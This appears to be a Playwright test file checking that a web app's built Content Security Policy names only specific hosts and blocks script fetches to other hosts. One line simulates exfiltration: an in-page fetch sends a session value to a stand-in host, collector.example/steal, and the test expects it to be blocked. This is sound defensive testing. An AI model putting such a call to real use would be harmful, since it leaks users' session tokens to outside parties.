import { readFileSync } from 'node:fs';
import { expect, openApp, test } from './fixtures';

/** The policy the build wrote into the page, directive by directive. */
function builtPolicy(): Map<string, readonly string[]> {
  const page = readFileSync('dist/index.html', 'utf8');
  const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(page)?.[1];
  expect(policy, 'the built page carries a policy').toBeDefined();
  return new Map(
    (policy ?? '').split(';').map((part) => {
      const [name = '', ...sources] = part.trim().split(/\s+/);
      return [name, sources];
    }),
  );
}

test.describe('the content security policy', () => {
  test('the built policy names its hosts, and a script’s fetch to any other host is blocked', async ({
    page,
    control,
  }) => {
    const policy = builtPolicy();
    for (const name of ['connect-src', 'img-src', 'frame-src']) {
      const sources = policy.get(name) ?? [];
      expect(sources.length, name).toBeGreaterThan(0);
      // No whole scheme and no host wildcard: every source is a named host.
      expect(
        sources.filter((source) => /^(https?:|\*)$/.test(source) || source.includes('//*')),
        name,
      ).toEqual([]);
    }
    expect(policy.get('frame-src')).not.toContain("'self'");
    expect(policy.get('form-action')).toEqual(["'none'"]);
    expect(policy.get('object-src')).toEqual(["'none'"]);
    expect(policy.get('base-uri')).toEqual(["'self'"]);

    // The host answers anyone, so only the policy can stop the request.
    await page
      .context()
      .route('https://collector.example/**', (route) =>
        route.fulfill({ headers: { 'access-control-allow-origin': '*' }, body: 'received' }),
      );
    await openApp(page);
    const school = `http://school.localhost:${new URL(control.url).port}/api/settings/version`;
    const answers = await page.evaluate(
      (addresses) =>
        Promise.all(
          addresses.map((address) =>
            fetch(address).then(
              (answer) => answer.text(),
              () => 'blocked',
            ),
          ),
        ),
      ['https://collector.example/steal?session=abc', school],
    );
    // The school server is named, so the same call reaches it.
    expect(answers).toEqual(['blocked', 'v1']);
  });
});
